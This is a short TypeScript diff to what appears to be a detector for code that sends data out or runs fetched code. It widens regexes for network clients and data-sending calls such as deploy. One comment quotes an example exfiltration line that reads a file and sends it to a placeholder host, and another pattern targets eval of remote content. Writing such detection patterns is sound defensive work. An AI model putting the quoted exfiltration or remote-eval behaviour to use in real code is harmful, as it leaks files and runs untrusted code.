@@ -11,12 +11,12 @@ const CLIENTS: [language: RegExp, clients: ReadonlySet<string>][] = [
     ),
   ],
   [/^(?:bun|deno|node|tsx)$/, names('aws axios fetch got ky nodemailer request stripe WebSocket')],
-  [/^(?:julia|perl|php|rscript|ruby)$/, names('curl_init curl_setopt file_get_contents HTTP httr LWP mail Net SMTP')],
+  [/^(?:julia|perl|php|rscript|ruby)$/, names('curl_init curl_setopt file_get_contents HTTP httr LWP mail Net rsconnect SMTP')],
 ];
 const HANDS_OVER =
-  /[.>:](?:create|delete|patch|prune|put|send\w*|stor\w+|\w*(?:post|upload)\w*)\(|\bmethod\W+(?:delete|patch|post|put)\b|\bmail\(|\b(?:Request|urlopen)\([^)\n]{0,300}\bdata\s*=|CURLOPT_POST/i;
+  /[.>:](?:create|delete|deploy\w*|patch|prune|put|send\w*|stor\w+|\w*(?:post|upload)\w*)\(|\bmethod\W+(?:delete|patch|post|put)\b|\bmail\(|\b(?:Request|urlopen)\([^)\n]{0,300}\bdata\s*=|CURLOPT_POST/i;
 /** "get('https://x.example/?a=' + open('b').read())", and "eval" of what comes from there. */
-const TELLS_OR_RUNS = /\b(?:fetch|get|urlopen)\([^)\n]{0,300}\b(?:open|read\w*)\(|(?<![.\w])(?:eval|exec)\(/;
+const TELLS_OR_RUNS = /\b(?:fetch|get|urlopen)\([^)\n]{0,300}\b(?:open|read\w*)\(|(?<![.\w])(?:eval|exec)[()]/;
 
 function handsOver(language: string, text: string): boolean {
   const addresses = text.match(/\bhttps?:\/\/[^\s'"`]+/gi) ?? [];
